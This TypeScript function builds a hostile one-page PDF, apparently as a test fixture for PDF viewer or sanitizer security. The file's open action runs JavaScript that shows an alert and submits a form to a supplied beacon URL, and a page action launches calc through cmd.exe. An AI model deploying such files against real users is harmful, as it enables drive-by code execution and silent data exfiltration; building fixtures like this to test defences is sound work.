/**
 * A one-page PDF that tries to run code as soon as it is opened: JavaScript (`app.alert`, then a
 * request out) as its open action, and a launch action on the page. Offsets are counted, so that
 * viewers read it without repairing it.
 */
export function hostilePdf(beaconUrl: string): Buffer {
  const script = `app.alert('pdf-script-ran'); this.submitForm('${beaconUrl}');`;
  const objects = [
    `<< /Type /Catalog /Pages 2 0 R /OpenAction 4 0 R /Names << /JavaScript << /Names [(go) 4 0 R] >> >> >>`,
    `<< /Type /Pages /Kids [3 0 R] /Count 1 >>`,
    `<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Contents 6 0 R /AA << /O 5 0 R >> >>`,
    `<< /Type /Action /S /JavaScript /JS (${script}) /Next 5 0 R >>`,
    `<< /Type /Action /S /Launch /F (calc.exe) /Win << /F (cmd.exe) /P (/c calc) >> >>`,
    `<< /Length 0 >>\nstream\n\nendstream`,
  ];
  let body = '%PDF-1.7\n';
  const offsets: number[] = [];
  objects.forEach((object, index) => {
    offsets.push(Buffer.byteLength(body, 'latin1'));
    body += `${index + 1} 0 obj\n${object}\nendobj\n`;
  });
  const xref = Buffer.byteLength(body, 'latin1');
  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const offset of offsets) body += `${String(offset).padStart(10, '0')} 00000 n \n`;
  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(body, 'latin1');
}
